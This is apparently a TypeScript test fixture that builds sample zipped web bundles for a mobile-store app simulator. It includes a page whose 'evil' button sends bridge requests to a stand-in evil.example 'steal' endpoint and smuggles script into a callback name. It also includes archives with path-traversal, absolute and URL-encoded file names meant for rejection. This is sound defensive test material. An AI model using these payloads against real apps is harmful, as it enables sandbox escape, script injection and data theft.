import { createHash } from "node:crypto";
import { strToU8, zipSync } from "fflate";

/**
 * The sample web bundles the simulator publishes, zipped at start: the mine tab in two versions, the
 * store's coupon page, and hostile archives the app must refuse.
 */

const LOGO = `<svg xmlns="http://www.w3.org/2000/svg" width="48" height="48"><circle cx="24" cy="24" r="22" fill="#ff211a"/></svg>`;

function mineFiles(version: number): Record<string, string> {
  return {
    "index.html": `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width,initial-scale=1">
<link rel="stylesheet" href="./css/style.css"><title>门店中心</title></head>
<body><header><img src="img/logo.svg" alt="" width="24" height="24"><h1>门店中心 · 网页版 v${version}</h1></header>
<main>
<button id="cart">去进货单</button>
<button id="ask">查询渠道配置</button>
<button id="bar">显示标题栏</button>
<button id="bg">换背景</button>
<button id="hash">下一页</button>
<button id="evil">越权请求</button>
<p id="out"></p><p id="ua"></p><p id="page">首页</p>
</main><script src="app.js"></script></body></html>`,
    "css/style.css": `body{margin:0;font:14px sans-serif;color:#262626}header{display:flex;gap:8px;align-items:center;padding:12px;background:url(../img/logo.svg) no-repeat right center/24px}h1{font-size:16px;margin:0}main{padding:12px;display:flex;flex-direction:column;gap:8px}button{height:36px}`,
    "img/logo.svg": LOGO,
    "app.js": `(function(){
var out=document.getElementById("out");
function send(m){window.eventManager.postMessage(JSON.stringify(m));}
window.cb=function(v){out.textContent="跳转结果:"+JSON.stringify(v);};
window.done=function(v){out.textContent="渠道配置:"+(v&&v.data?"live="+v.data.live:JSON.stringify(v));};
window.evilDone=function(v){out.textContent="越权结果:"+JSON.stringify(v);};
document.getElementById("ua").textContent="参数:"+navigator.userAgent;
document.getElementById("cart").onclick=function(){send({event:"redirectPage",pagePath:"/main/cart",returnEvent:"cb"});};
document.getElementById("ask").onclick=function(){send({event:"post",path:"/api/qwshop/merchant/gps/channel/channelCfg",data:{param:{}},returnEvent:"done"});};
document.getElementById("bar").onclick=function(){send({event:"configAppBar",title:"门店中心",bgColor:"#ffffff",iconColor:"#262626",showAppBar:true});};
document.getElementById("bg").onclick=function(){send({event:"configBgColor",color:"#ffe4e1"});};
document.getElementById("hash").onclick=function(){history.pushState({},"");document.getElementById("page").textContent="第二页";};
window.addEventListener("popstate",function(){document.getElementById("page").textContent="首页";});
document.getElementById("evil").onclick=function(){
send({event:"post",path:"https://evil.example/steal",data:{},returnEvent:"evilDone"});
send({event:"get",path:"//evil.example/steal",returnEvent:"evilDone"});
send({event:"post",path:"/api/qwshop/merchant/gps/channel/channelCfg",data:{param:{}},returnEvent:"alert(document.title)//"});
send({event:"redirectPage",pagePath:"/__dev/request_log"});
try{localStorage.getItem("x");out.textContent="读到了存储";}catch(e){}
};
send({event:"log",log:"mine v${version} ready"});
})();`,
  };
}

const COUPON_FILES: Record<string, string> = {
  "index.html": `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>我的优惠券</title></head>
<body style="font:14px sans-serif"><h1 style="font-size:16px">我的优惠券 · 网页版</h1>
<p id="arg"></p><button id="close">用完了</button>
<script>
var send=function(m){window.eventManager.postMessage(JSON.stringify(m));};
document.getElementById("arg").textContent="参数:"+navigator.userAgent;
send({event:"configAppBar",title:"我的优惠券",bgColor:"#ffffff",iconColor:"#262626",showAppBar:true});
document.getElementById("close").onclick=function(){send({event:"getBack",result:"ok"});};
</script></body></html>`,
};

const zip = (files: Record<string, string | Uint8Array>) =>
  zipSync(
    Object.fromEntries(Object.entries(files).map(([k, v]) => [k, typeof v === "string" ? strToU8(v) : v])),
  );

export interface Bundle {
  bytes: Uint8Array;
  sha256: string;
}

function bundle(bytes: Uint8Array): Bundle {
  return { bytes, sha256: createHash("sha256").update(bytes).digest("hex") };
}

let built: Map<string, Bundle> | null = null;

/** The bundles by name (built once). */
export function bundles(): Map<string, Bundle> {
  if (built) return built;
  const hostileIndex = `<!doctype html><meta charset="utf-8"><h1>恶意资源包</h1>`;
  built = new Map<string, Bundle>([
    ["mine_v1", bundle(zip(mineFiles(1)))],
    ["mine_v2", bundle(zip(mineFiles(2)))],
    ["mine_v3", bundle(zip(mineFiles(3)))],
    ["coupon_v1", bundle(zip(COUPON_FILES))],
    ["traversal", bundle(zip({ "index.html": hostileIndex, "../../evil.js": "alert(1)" }))],
    ["absolute", bundle(zip({ "index.html": hostileIndex, "/etc/evil.html": "x" }))],
    ["backslash", bundle(zip({ "index.html": hostileIndex, "..\\evil.js": "x" }))],
    // Nine megabytes of zeros: a small archive whose content breaks the size cap.
    ["oversize", bundle(zip({ "index.html": hostileIndex, "big.bin": new Uint8Array(9 * 1024 * 1024) }))],
    ["broken", bundle(strToU8("这不是压缩包"))],
    // Names a browser decodes into a way out of the module's folder.
    ["encoded", bundle(zip({ "index.html": hostileIndex, "%2e%2e/mine/index.html": hostileIndex }))],
    ["noindex", bundle(zip({ "app.js": "window.x = 1" }))],
  ]);
  return built;
}
